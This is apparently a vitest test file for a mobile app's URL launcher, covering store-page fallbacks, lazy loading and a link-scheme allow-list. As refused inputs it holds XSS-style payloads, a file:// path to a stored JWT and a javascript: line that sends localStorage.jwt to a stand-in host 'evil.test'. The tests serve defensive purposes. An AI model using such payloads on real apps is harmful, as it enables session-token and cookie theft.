/*
 * Checks the URL launcher against a scripted platform, so a test sees both the answer and what
 * would have been handed to the device. The cases cover opening links, the path from the installed
 * check to a launch or a store page, the wrapper that loads the launcher lazily, and the
 * allow-list of schemes with its reports. A small group at the end checks which platforms count as
 * mobile. Each call of the set-up function builds fresh mocks, so call counts start at zero
 * without a reset between tests.
 */
import { describe, expect, it, vi } from 'vitest';
import type { Logger } from '@app/domain/logger/logger';
import { PlatformInfo, PlatformType, overridePlatformForTesting } from '@app/system/platform_info';
import { DeferredUrlLauncher } from './deferred_url_launcher';
import { UrlLauncherImpl, type UrlLaunchPlatform } from './url_launcher_impl';

const app = {
  androidPackageId: 'com.maker.tempra',
  iosUrlScheme: 'tempra://',
  iosStoreUrl: 'https://apps.example/tempra',
};

/**
 * An Error given as installed makes the installation check reject; true or false becomes its
 * answer. The other platform calls succeed unless a test overrides one.
 */
function setup(platform: PlatformType, installed: boolean | Error) {
  const launcher: UrlLaunchPlatform = {
    openExternal: vi.fn(() => Promise.resolve(true)),
    openInAppBrowser: vi.fn(() => Promise.resolve()),
    canOpenApp: vi.fn(() =>
      installed instanceof Error ? Promise.reject(installed) : Promise.resolve(installed),
    ),
    openApp: vi.fn(() => Promise.resolve()),
  };
  const logger: Logger = { log: vi.fn(), sendNonFatalCrash: vi.fn() };
  return { launcher, logger, urlLauncher: new UrlLauncherImpl(platform, logger, launcher) };
}

describe('UrlLauncherImpl', () => {
  it('answers false and reports once for a text that is no URL', async () => {
    const { urlLauncher, logger, launcher } = setup(PlatformType.android, true);
    expect(await urlLauncher.openUrl('not a url')).toBe(false);
    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(1);
    // The text already fails in the URL constructor, before the platform is involved.
    expect(launcher.openExternal).not.toHaveBeenCalled();
  });

  it('answers false and reports when the platform fails', async () => {
    const { urlLauncher, logger, launcher } = setup(PlatformType.ios, true);
    vi.mocked(launcher.openExternal).mockRejectedValueOnce(new Error('no handler'));
    expect(await urlLauncher.openUrl('https://example.com')).toBe(false);
    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(1);
  });

  // A check that rejects counts as not installed, so the second case ends at the same store page
  // as the first.
  it.each([
    [PlatformType.android, false, 'https://play.google.com/store/apps/details?id=com.maker.tempra'],
    [
      PlatformType.android,
      new Error('check failed'),
      'https://play.google.com/store/apps/details?id=com.maker.tempra',
    ],
    [PlatformType.ios, false, 'https://apps.example/tempra'],
  ])('on %s with the app not installed (%s) opens its store page', async (platform, installed, storeUrl) => {
    const { urlLauncher, launcher } = setup(platform, installed);
    expect(await urlLauncher.openApp(app)).toBe(true);
    expect(vi.mocked(launcher.openExternal).mock.calls[0]?.[0].toString()).toBe(storeUrl);
    expect(launcher.openApp).not.toHaveBeenCalled();
  });

  // Android identifies the app by its package id, iOS by its URL scheme; the check and the launch
  // use the same identifier.
  it.each([
    [PlatformType.android, 'com.maker.tempra'],
    [PlatformType.ios, 'tempra://'],
  ])('on %s launches an installed app by %s', async (platform, identifier) => {
    const { urlLauncher, launcher } = setup(platform, true);
    expect(await urlLauncher.openApp(app)).toBe(true);
    expect(launcher.openApp).toHaveBeenCalledWith(identifier);
    expect(launcher.openExternal).not.toHaveBeenCalled();
  });

  it.each([
    [PlatformType.android, 'https://play.google.com/store/apps/details?id=com.maker.tempra'],
    [PlatformType.ios, 'https://apps.example/tempra'],
  ])('on %s opens the store page of an installed app that fails to launch', async (platform, storeUrl) => {
    const { urlLauncher, launcher, logger } = setup(platform, true);
    vi.mocked(launcher.openApp).mockRejectedValueOnce(new Error('activity not found'));
    expect(await urlLauncher.openApp(app)).toBe(true);
    // Exactly one page opens, and the answer is true although the launch failed; the failure is
    // still reported once.
    expect(vi.mocked(launcher.openExternal).mock.calls.map(([url]) => url.href)).toEqual([storeUrl]);
    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(1);
  });
});

describe('DeferredUrlLauncher', () => {
  it('answers false and reports when its code cannot be fetched, and opens the next link with the real launcher', async () => {
    const { urlLauncher, launcher } = setup(PlatformType.android, true);
    // A logger apart from the one inside the set-up, so its count holds only what the wrapper
    // itself reports.
    const logger: Logger = { log: vi.fn(), sendNonFatalCrash: vi.fn() };
    // The first load rejects, as a failed dynamic import does; later calls fall through to the
    // default and give the launcher.
    const load = vi
      .fn(() => Promise.resolve(urlLauncher))
      .mockRejectedValueOnce(new TypeError('Failed to fetch dynamically imported module'));
    const deferred = new DeferredUrlLauncher(load, logger);
    expect(load).not.toHaveBeenCalled();

    expect(await deferred.openUrl('https://example.com/a')).toBe(false);
    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(1);
    expect(launcher.openExternal).not.toHaveBeenCalled();

    expect(await deferred.openUrl('https://example.com/b')).toBe(true);
    expect(await deferred.openApp(app)).toBe(true);
    // The real launcher keeps its own rules: a text that is no URL is still refused.
    expect(await deferred.openUrl('not a url')).toBe(false);
    // One failed load and one successful: the launcher is kept after that, so openApp and the last
    // openUrl load nothing.
    expect(load).toHaveBeenCalledTimes(2);
  });
});

describe('UrlLauncherImpl link schemes on the phone', () => {
  const contact = { contactLinks: true };
  // The third column is the href the platform should receive, undefined for a refusal. Parsing
  // normalises the text: a bare host gains a final slash, and the tab and line break around and
  // inside "javascript" vanish, which leaves a refused scheme. The mailto: and tel: links pass
  // only with contactLinks.
  it.each([
    ['https://example.com/a?b=1', undefined, 'https://example.com/a?b=1'],
    ['http://example.com', undefined, 'http://example.com/'],
    ['mailto:ana@example.com', contact, 'mailto:ana@example.com'],
    ['tel:+5511999999999', contact, 'tel:+5511999999999'],
    ['sms:+5511999999999', contact, 'sms:+5511999999999'],
    ['javascript:alert(document.cookie)', undefined, undefined],
    ['JavaScript:alert(1)', contact, undefined],
    [' \tjava\nscript:alert(1)', contact, undefined],
    ['data:text/html,<script>alert(1)</script>', contact, undefined],
    ['file:///data/data/com.sonvia.mobile/files/jwt', contact, undefined],
    ['intent://scan/#Intent;scheme=zxing;end', contact, undefined],
    ['tempra://open?token=abc', contact, undefined],
    ['mailto:ana@example.com', undefined, undefined],
    ['tel:+5511999999999', undefined, undefined],
  ])('openUrl(%j, %o) hands the platform %j', async (url, options, handed) => {
    for (const platform of [PlatformType.android, PlatformType.ios]) {
      const { urlLauncher, launcher, logger } = setup(platform, true);
      expect(await urlLauncher.openUrl(url, options)).toBe(handed !== undefined);
      const calls = vi.mocked(launcher.openExternal).mock.calls.map(([given]) => given.href);
      expect(calls).toEqual(handed === undefined ? [] : [handed]);
      // A refusal makes one report, an accepted link none.
      expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(handed === undefined ? 1 : 0);
    }
  });

  // This call takes no link options, so mailto: is refused here even though openUrl can admit it.
  it.each([
    ['https://example.com/help', 'https://example.com/help'],
    ['javascript:alert(1)', undefined],
    ['mailto:ana@example.com', undefined],
    ['sonvia://course/1', undefined],
  ])('openPageUsingInternalBrowser(%j) hands the in-app browser %j', async (url, handed) => {
    const { urlLauncher, launcher, logger } = setup(PlatformType.android, true);
    expect(await urlLauncher.openPageUsingInternalBrowser(url)).toBe(handed !== undefined);
    // [[handed]] stands for one call with one argument; the mock records it before the answer is
    // given, so no waiting is needed.
    expect(vi.mocked(launcher.openInAppBrowser).mock.calls).toEqual(handed === undefined ? [] : [[handed]]);
    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(handed === undefined ? 1 : 0);
  });

  it('reports a refused link by its scheme alone', async () => {
    const { urlLauncher, logger } = setup(PlatformType.ios, true);
    await urlLauncher.openUrl('javascript:fetch("https://evil.test/?t="+localStorage.jwt)');
    await urlLauncher.openPageUsingInternalBrowser('tempra://open?token=abc123');
    await urlLauncher.openUrl('no url with token abc123');
    const reports = vi.mocked(logger.sendNonFatalCrash).mock.calls;
    expect(reports.map(([error]) => (error as Error).message)).toEqual([
      'A link with the scheme "javascript:" was not opened',
      'A link with the scheme "tempra:" was not opened',
      'A link that is no URL was not opened',
    ]);
    // JSON.stringify turns a plain Error into {}, because its message is not enumerable;
    // String(error) keeps the message in the searched text, next to the stack and any other
    // arguments.
    const everything = JSON.stringify(reports.map(([error, ...rest]) => [String(error), ...rest]));
    expect(everything).not.toMatch(/evil|localStorage|token|abc123/);
  });
});

describe('PlatformInfo', () => {
  it.each([
    [PlatformType.android, true],
    [PlatformType.ios, true],
    [PlatformType.mac, false],
  ])('%s is a mobile device: %s', (type, mobile) => {
    overridePlatformForTesting(type);
    try {
      expect(new PlatformInfo().isMobileDevice).toBe(mobile);
    } finally {
      // The override outlives the test that sets it, so it is removed even when the expectation
      // fails; otherwise later tests would run with it.
      overridePlatformForTesting(undefined);
    }
  });
});
